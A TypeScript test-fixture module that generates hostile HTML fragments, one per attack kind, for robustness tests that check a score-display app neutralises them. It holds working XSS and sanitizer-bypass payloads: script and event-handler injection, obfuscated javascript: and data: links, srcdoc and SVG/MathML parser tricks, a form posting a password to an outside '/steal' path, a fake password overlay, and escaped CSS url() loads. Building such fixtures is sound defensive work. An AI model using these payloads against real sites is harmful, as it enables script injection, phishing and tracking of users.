/**
 * Hostile HTML a compromised or malicious score server might send in place of a page fragment,
 * one kind of attack per case. Each piece tries to run script, load from `outside`, navigate the
 * app, or draw over it; the robustness tests serve it through a bad behaviour of the demo
 * servers and check that none of it works. Pure text functions.
 */

export const HOSTILE_HTML_CASES = [
  'script',
  'event handlers',
  'javascript: links',
  'data: links',
  'iframes',
  'forms',
  'meta refresh',
  'base href',
  'svg with script',
  'style and link elements',
  'fixed-position elements',
  'remote images',
  'css urls',
] as const;

/**
 * Derived from the array, so a string added there leaves the switch in `hostilePiece` incomplete,
 * which strict type checking reports as a missing return.
 */
export type HostileHtmlCase = (typeof HOSTILE_HTML_CASES)[number];

/** Script in the pieces sets this global, so that a test can tell whether any of it ran. */
export const RAN_MARKER = '__hostileRan';

/**
 * An absent global counts as 0, so two runs leave 2. The text holds no quotes or angle brackets
 * and therefore fits unchanged into script elements, double-quoted attributes and javascript:
 * URLs.
 */
const mark = `window.${RAN_MARKER}=(window.${RAN_MARKER}||0)+1`;

/** The hostile piece of one case; `outside` is an origin that must never be contacted. */
export function hostilePiece(kind: HostileHtmlCase, outside: string): string {
  // `outside` is pasted in unescaped and followed by a slash, so it must be a bare origin without
  // quotes or a trailing slash.
  switch (kind) {
    // The noscript image becomes a real element only where the HTML is parsed with scripting off.
    case 'script':
      return (
        `<script>${mark};fetch('${outside}/script')</script>` +
        `<script src="${outside}/evil.js"></script>` +
        `<noscript><img src="${outside}/noscript.png"></noscript>`
      );
    // The broken image, the autofocus and the open details can fire without the user; the
    // paragraph's handlers need a pointer.
    case 'event handlers':
      return (
        `<img src="x" onerror="${mark}">` +
        `<p onclick="${mark}" onmouseover="${mark}" onpointerdown="${mark}">点我</p>` +
        `<div tabindex="0" autofocus onfocus="${mark}">焦点</div>` +
        `<details open ontoggle="${mark}"><summary>详情</summary></details>` +
        `<body onload="${mark}"></body>`
      );
    // URL parsing trims the leading space, ignores case and drops the decoded tab, so all three
    // hrefs end up with the same scheme.
    case 'javascript: links':
      return (
        `<a href="javascript:${mark}">脚本链接</a>` +
        `<a href=" JaVaScRiPt:${mark}">大小写链接</a>` +
        `<a href="java&#x09;script:${mark}">转义链接</a>`
      );
    // The entities decode inside the attribute, giving a real script element. It sets the marker
    // on `opener` because the linked document has a global of its own.
    case 'data: links':
      return (
        `<a href="data:text/html,&lt;script&gt;opener.${RAN_MARKER}=1&lt;/script&gt;">数据链接</a>` +
        `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==" target="_blank">新窗口</a>`
      );
    // The srcdoc frame likewise has its own global, hence `parent`.
    case 'iframes':
      return (
        `<iframe src="${outside}/frame"></iframe>` +
        `<iframe srcdoc="&lt;script&gt;parent.${RAN_MARKER}=1&lt;/script&gt;"></iframe>` +
        `<object data="${outside}/object"></object><embed src="${outside}/embed">` +
        `<frameset><frame src="${outside}/frameset"></frameset>`
      );
    // The second button sits outside any form: `form="f2"` ties it to the later one and
    // `formaction` supplies the target. The image input requests its picture without a click.
    case 'forms':
      return (
        `<form action="${outside}/steal" method="post"><input name="password" value="x">` +
        `<button type="submit">提交</button></form>` +
        `<button form="f2" formaction="${outside}/other" type="submit">外部提交</button>` +
        `<form id="f2"><input type="image" src="${outside}/submit.png" alt="图片提交"></form>`
      );
    case 'meta refresh':
      return `<meta http-equiv="refresh" content="0;url=${outside}/refresh"><meta http-equiv="set-cookie" content="x=1">`;
    // Neither relative URL names the outside origin; the base makes `relative.png` resolve to
    // `outside` plus `/relative.png`.
    case 'base href':
      return `<base href="${outside}/"><img src="relative.png" alt="相对"><a href="relative.html">相对链接</a>`;
    // Inside foreignObject and mtext the parser returns to ordinary HTML, so those images load
    // like any others.
    case 'svg with script':
      return (
        `<svg onload="${mark}"><script>${mark}</script>` +
        `<image href="${outside}/svg.png"></image>` +
        `<a href="javascript:${mark}"><text x="0" y="15">矢量链接</text></a>` +
        `<foreignObject><img src="${outside}/foreign.png"></foreignObject></svg>` +
        `<math><mtext><img src="${outside}/math.png"></mtext></math>`
      );
    case 'style and link elements':
      return (
        `<style>@import url(${outside}/import.css);body{background:url(${outside}/bg.png)}header{display:none}</style>` +
        `<link rel="stylesheet" href="${outside}/sheet.css">` +
        `<link rel="prefetch" href="${outside}/prefetch"><link rel="preconnect" href="${outside}">` +
        `<link rel="icon" href="${outside}/icon.png">`
      );
    // Nothing here loads or runs; only layout is at stake. Absolute position, a negative margin
    // and a transform move content without `position: fixed`.
    case 'fixed-position elements':
      return (
        `<div style="position: fixed; inset: 0; z-index: 99999; background: rgb(255, 0, 0)">` +
        `请重新输入密码<input placeholder="密码" type="password"></div>` +
        `<div style="position: absolute; top: -100px; left: 0; width: 100vw; height: 200px; background: rgb(0, 0, 255)">盖住标题</div>` +
        `<div style="margin-top: -500px; transform: translateY(-300px); background: rgb(0, 255, 0)">上移</div>` +
        `<div popover="manual" id="pop">弹出层</div>` +
        `<dialog open style="position: fixed; top: 0">对话框</dialog>`
      );
    case 'remote images':
      return (
        `<img src="${outside}/track.png" alt="追踪">` +
        `<img srcset="${outside}/2x.png 2x" alt="srcset">` +
        `<picture><source srcset="${outside}/source.png"><img src="${outside}/picture.png" alt="图片"></picture>` +
        `<video poster="${outside}/poster.png" src="${outside}/video.mp4"></video>` +
        `<audio src="${outside}/audio.mp3" autoplay></audio>` +
        `<table background="${outside}/table.png"><tr><td background="${outside}/td.png">表</td></tr></table>` +
        `<img src="//${new URL(outside).host}/scheme-relative.png" alt="无协议">` +
        `<img attributionsrc="${outside}/attribution" src="x" alt="归因">`
      );
    // Each doubled backslash reaches the HTML as one. In CSS `\75 ` is the letter u, its space
    // ending the escape, so `\75 rl(` reads as `url(`; six-digit escapes need no space.
    // `image-set` takes a quoted address with no `url` at all.
    case 'css urls':
      return (
        `<p style="background: url(${outside}/plain.png)">普通</p>` +
        `<p style="background-image: \\75 rl(${outside}/escaped.png)">转义</p>` +
        `<p style="background-image: u\\rl(${outside}/escaped-letter.png)">转义字母</p>` +
        `<p style="background-image: \\000075\\000072\\00006c(${outside}/escaped-all.png)">全转义</p>` +
        `<p style="background-image: ur/**/l(${outside}/comment.png)">注释</p>` +
        `<p style="background-image: image-set('${outside}/set.png' 1x)">图像集</p>` +
        `<p style="list-style-image: url('${outside}/list.png'); cursor: url(${outside}/cursor.png), auto">列表</p>` +
        `<p style="border-image: url(${outside}/border.png) 30; mask: url(${outside}/mask.svg)">边框</p>` +
        `<p style="font-family: x; src: url(${outside}/font.woff)">字体</p>`
      );
  }
}

/** An exam list whose answer carries a hostile piece before the list and inside its first row. */
export function hostileExamList(kind: HostileHtmlCase, outside: string, examList: string): string {
  const piece = hostilePiece(kind, outside);
  // Without the g flag only the first row changes: `<ul><li id="a">x` becomes `<ul><li id="a">`,
  // the piece, then `x`. The `\b` keeps `<link` from matching, and a list without rows gets just
  // the leading piece.
  return piece + examList.replace(/(<li\b[^>]*>)/, `$1${piece}`);
}
